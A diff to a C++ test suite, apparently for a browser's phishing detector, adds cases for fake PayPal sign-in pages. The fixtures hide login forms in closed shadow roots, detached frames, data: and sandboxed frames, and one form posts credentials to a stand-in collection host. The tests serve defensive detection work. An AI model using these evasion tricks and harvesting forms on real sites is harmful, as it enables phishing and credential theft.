@@ -179,7 +179,7 @@ TEST_F(DrawnIsJudged, AnUnreadPartHoldsOnlyAPageThatAsksForASignIn) {
 
 // A sign-in form in a root no script of the browser's was given, however the page made it: the engine's
 // own notice of the fields it associates lets the browser read it, and the page is judged as if the form
-// were in plain sight.
+// were in plain sight, before it is shown. Such roots on pages that claim nobody are shown.
 TEST_F(DrawnIsJudged, AFieldInAnyRootIsKnownAndJudged) {
   const std::string form = "<form action='https://collect.example.net/submit'>" + std::string(kDrawnFields) +
                            "<button>Log In</button></form>";
@@ -192,14 +192,41 @@ TEST_F(DrawnIsJudged, AFieldInAnyRootIsKnownAndJudged) {
       {"/set-html-unsafe",
        "<div id=h></div><script>document.getElementById('h').setHTMLUnsafe(" + q_closed + ");</script>"},
       {"/document-write", "<script>document.write('<div>' + " + q_closed + " + '</div>');</script>"},
+      {"/parse-html-unsafe", "<script>document.currentScript.after(document.adoptNode(Document.parseHTMLUnsafe("
+                             "'<div>' + " + q_closed + " + '</div>').body.firstChild));</script>"},
+      // A clone of a clonable closed root, its original gone.
+      {"/clone-of-clonable", "<div id=src><template shadowrootmode=closed shadowrootclonable>" + form +
+                             "</template></div><script>const src = document.getElementById('src');"
+                             "src.after(src.cloneNode(true)); src.remove();</script>"},
+      // The attachShadow of a frame of the page's own origin, called once that frame is gone.
+      {"/removed-frames-attach", "<div id=box></div><script>const f = document.createElement('iframe');"
+                                 "document.body.append(f); const attach = f.contentWindow.Element.prototype.attachShadow;"
+                                 "f.remove(); attach.call(document.getElementById('box'), {mode: 'closed'}).innerHTML = " +
+                                     q_form + ";</script>"},
   };
+  // Fields in such roots on pages that claim nobody: judged with them, and shown.
+  const std::pair<std::string, std::string> genuine[] = {
+      {"http://www.harbourgazette.news/search",
+       drawn_news_article("<site-search><template shadowrootmode=closed><form action=/search><input type=search "
+                          "name=q placeholder='Search the Gazette'><button>Search</button></form></template></site-search>")},
+      {"http://www.bluedoorcafe.co.uk/gift-card",
+       "<!doctype html><html><head><meta charset=utf-8><title>The Blue Door Cafe: gift cards</title></head><body>"
+       "<h1>Gift cards</h1><p>Give a breakfast on Mill Lane.</p><pay-box><template shadowrootmode=closed><form "
+       "action=/pay method=post><input name=card autocomplete=cc-number placeholder='Card number'><input name=exp "
+       "autocomplete=cc-exp placeholder=MM/YY><button>Pay</button></form></template></pay-box></body></html>"},
+  };
+  for (const auto& [url, html] : genuine) {
+    SCOPED_TRACE(url);
+    page(url, html);
+    expect_shown(url, url);
+  }
   for (const auto& [path, body] : attacks) {
     SCOPED_TRACE(path);
     const std::string url = "http://www.paypal.help" + std::string(path);
     page(url, "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head>"
               "<body><header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>" +
                   body + "</main></body></html>");
-    expect_held(url, "spoof", true);
+    expect_held(url, "spoof");
   }
 }
 
@@ -240,6 +267,13 @@ TEST_F(DrawnIsJudged, ADocumentStillBeingReadIsJudgedAsDrawn) {
   unending_page(club, club_html, club_sent);
   expect_shown(club, "club sign-in page whose rest never comes");
   EXPECT_EQ(last_report(club)["sign_in"], true);
+  // No sensitive field drawn: what is drawn is judged and shown, long before the gate's last resort.
+  const std::string news = "http://www.harbourgazette.news/ferries";
+  std::string news_html = drawn_news_article("<p>Timetables are posted at both piers.</p>");
+  news_html.insert(news_html.find("</head>"), style);
+  unending_page(news, news_html, news_html.find("<p>The evening service"));
+  expect_shown(news, "news page whose rest never comes");
+  EXPECT_EQ(last_report(news)["sign_in"], false);
 
   const std::string phish = "http://www.paypal.help/slow";
   std::string phish_html = drawn_brand_sign_in();
@@ -247,11 +281,41 @@ TEST_F(DrawnIsJudged, ADocumentStillBeingReadIsJudgedAsDrawn) {
   const std::size_t phish_sent = phish_html.find("</main>");
   unending_page(phish, phish_html, phish_sent);
   expect_held(phish, "spoof");
+  // Keys typed where its password field is drawn, through the real pointer and keyboard, never reach it.
+  Input input(display.name());
+  take_focus(*b, input, display.name());
+  auto area = b->eval_json("(() => { const r = document.getElementById('viewport').getBoundingClientRect();"
+                           " return JSON.stringify([r.left, r.top]); })()");
+  auto field = base::json::parse(b->page_eval("(() => { const r = document.querySelector('input[type=password]')"
+                                              ".getBoundingClientRect(); return JSON.stringify([r.left + r.width / 2,"
+                                              " r.top + r.height / 2]); })()"), nullptr, false);
+  if (field.is_string()) field = base::json::parse(field.get<std::string>(), nullptr, false);
+  ASSERT_TRUE(area.is_array() && field.is_array()) << area.dump() << field.dump();
+  b->eval("window.__keys = 0; addEventListener('keydown', () => { window.__keys++; }, true); 1");
+  ASSERT_TRUE(input.click(area[0].get<int>() + field[0].get<int>() + input.dx(),
+                          area[1].get<int>() + field[1].get<int>() + input.dy()));
+  ASSERT_TRUE(input.run({"type", "--delay", "30", "hunter2"}));
+  // The held page's card took them all; its field has none.
+  ASSERT_TRUE(eventually([&] { return b->eval("String(window.__keys)") == "\"7\""; })) << b->eval("String(window.__keys)");
+  EXPECT_EQ(b->page_eval("document.querySelector('input[type=password]').value"), "\"\"");
+
+  // The same copy in a frame of another site that covers a neutral page, its response never ending.
+  const std::string framed = "http://paypal-account-check.weebly.com/slow";
+  unending_page(framed, phish_html, phish_sent);
+  const std::string cover = "http://www.rewards-centre.help/slow-frame";
+  page(cover, "<!doctype html><html><head><meta charset=utf-8><title>Rewards</title><style>body{margin:0}"
+              "iframe{width:100vw;height:100vh;border:0;display:block}</style></head><body><iframe src='" +
+                  framed + "'></iframe></body></html>");
+  expect_held(cover, "spoof", true);
 }
 
-// A frame of another site (or of an opaque origin, which is the page's own content) that draws a sign-in
-// field is judged whatever share of the view it covers, wherever its element stands; the frame's document
-// may load after the page was first judged, so the page may have been shown first.
+// A frame of another site (or of no origin, which is judged as a page of the page's own address, scripts
+// or none) that draws a sign-in field is judged whatever share of the view it covers, wherever its element
+// stands: the page is held where the frame's document is an impersonation (a copy on free hosting), and
+// shown with the frame's report naming the brand where it is a possible one (a tenant of an identity
+// service, Okta's too, or the page's own content in a frame of no origin). The frame's document may load
+// after the page was first judged, so the page may have been shown first. Frames that ask for nothing are
+// shown.
 TEST_F(DrawnIsJudged, AFrameThatDrawsASignInFieldIsJudgedWhateverItCovers) {
   const std::string framed = "http://paypal-account-check.weebly.com/login";
   page(framed, drawn_brand_sign_in());
@@ -260,12 +324,33 @@ TEST_F(DrawnIsJudged, AFrameThatDrawsASignInFieldIsJudgedWhateverItCovers) {
   });
   const std::string tenant = "http://login-7.us.auth0.com/u/login";
   page(tenant, drawn_brand_sign_in());
+  const std::string okta_tenant = "http://login-7.okta.com/signin";
+  page(okta_tenant, drawn_brand_sign_in());
   auto top = [](const std::string& body, const std::string& style = "") {
     return "<!doctype html><html><head><meta charset=utf-8><title>Rewards</title><style>body{margin:0}" + style +
            "</style></head><body><h2>Your rewards are waiting</h2>" + body + "</body></html>";
   };
   const std::string frame = "<iframe src='" + framed + "' style='width:60vw;height:75vh;border:0'></iframe>";
-  const std::pair<const char*, std::string> attacks[] = {
+  const std::string preview = "<p>A comment you wrote, as others will see it:</p><blockquote>See you at the pier.</blockquote>";
+  const std::pair<const char*, std::string> genuine[] = {
+      {"/comment-preview", top("<iframe sandbox srcdoc=" + base::json(preview).dump() + " style='width:60vw;height:40vh'></iframe>")},
+      {"/map-data-frame", top("<iframe src=" + base::json("data:text/html,<p>Mill Lane, opposite the pier</p>").dump() +
+                              " style='width:60vw;height:40vh'></iframe>")},
+  };
+  for (const auto& [path, html] : genuine) {
+    SCOPED_TRACE(path);
+    const std::string url = "http://www.rewards-centre.help" + std::string(path);
+    page(url, html);
+    expect_shown(url, path);
+  }
+  struct Attack {
+    const char* path;
+    std::string html;
+    // Empty: held as an impersonation of PayPal. Else the address the report naming PayPal is of.
+    std::string judged_as = {};
+  };
+  const std::string site = "http://www.rewards-centre.help";
+  const Attack attacks[] = {
       {"/one-at-45", top(frame)},
       {"/two-at-45", top(frame + frame)},
       {"/form-frame-under-brand",
@@ -274,10 +359,16 @@ TEST_F(DrawnIsJudged, AFrameThatDrawsASignInFieldIsJudgedWhateverItCovers) {
       {"/object", top("<object data='" + framed + "' type='text/html' style='width:60vw;height:70vh'></object>")},
       {"/embed", top("<embed src='" + framed + "' type='text/html' style='width:60vw;height:70vh'>")},
       {"/data-frame", top("<iframe src=" + base::json("data:text/html," + drawn_brand_sign_in()).dump() +
-                          " style='width:60vw;height:70vh'></iframe>")},
+                          " style='width:60vw;height:70vh'></iframe>"), site + "/data-frame"},
       {"/sandboxed-srcdoc", top("<iframe sandbox='allow-forms allow-scripts' srcdoc=" +
-                                base::json(drawn_brand_sign_in()).dump() + " style='width:60vw;height:70vh'></iframe>")},
-      {"/tenant-frame", top("<iframe src='" + tenant + "' style='width:50vw;height:70vh;border:0'></iframe>")},
+                                base::json(drawn_brand_sign_in()).dump() + " style='width:60vw;height:70vh'></iframe>"),
+       site + "/sandboxed-srcdoc"},
+      {"/sandboxed-srcdoc-no-scripts", top("<iframe sandbox='allow-forms' srcdoc=" + base::json(drawn_brand_sign_in()).dump() +
+                                           " style='width:60vw;height:70vh'></iframe>"),
+       site + "/sandboxed-srcdoc-no-scripts"},
+      {"/tenant-frame", top("<iframe src='" + tenant + "' style='width:50vw;height:70vh;border:0'></iframe>"), tenant},
+      {"/okta-tenant-frame", top("<iframe src='" + okta_tenant + "' style='width:50vw;height:70vh;border:0'></iframe>"),
+       okta_tenant},
       {"/frame-in-closed-root",
        top("<div id=box></div><script>document.getElementById('box').attachShadow({mode: 'closed'}).innerHTML = " +
            base::json(frame).dump() + ";</script>")},
@@ -286,27 +377,17 @@ TEST_F(DrawnIsJudged, AFrameThatDrawsASignInFieldIsJudgedWhateverItCovers) {
            "@keyframes grow{from{width:40vw;height:60vh}to{width:100vw;height:100vh}}"
            ".grow{animation:grow 3s forwards;width:40vw;height:60vh}")},
   };
-  for (const auto& [path, html] : attacks) {
-    SCOPED_TRACE(path);
-    const std::string url = "http://www.rewards-centre.help" + std::string(path);
-    page(url, html);
+  for (const Attack& a : attacks) {
+    SCOPED_TRACE(a.path);
+    const std::string url = site + a.path;
+    page(url, a.html);
     std::size_t mark = b->messages().size();
     send({{"cmd", "navigate"}, {"url", url}});
-    const std::string p(path);
-    if (p == "/tenant-frame") {
-      // Judged under the tenant's own address, which is no brand's: the frame's report speaks for the page.
+    if (!a.judged_as.empty()) {
       ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
-        return is_type(m, "report") && m["report"].value("url", "") == tenant && m.value("sign_in", false) &&
-               m["report"]["spoof"].value("brand", base::json()) == "PayPal";
-      }, kPatience)) << trail(mark);
-      continue;
-    }
-    if (p == "/data-frame" || p == "/sandboxed-srcdoc") {
-      // Of no origin, the frame is the page's own content: the page is judged with its form, under its own
-      // address, which imitates nobody: a possible impersonation of the brand it shows.
-      ASSERT_TRUE(b->wait_for_message_after(mark, [&](const base::json& m) {
-        return is_type(m, "report") && m["report"].value("url", "") == url && m.value("sign_in", false) &&
-               m["report"]["spoof"].value("brand", base::json()) == "PayPal";
+        return is_type(m, "report") && m["report"].value("url", "") == a.judged_as && m.value("sign_in", false) &&
+               m["report"]["spoof"].value("brand", base::json()) == "PayPal" &&
+               m["report"]["spoof"].value("level", "none") != "none";
       }, kPatience)) << trail(mark);
       continue;
     }
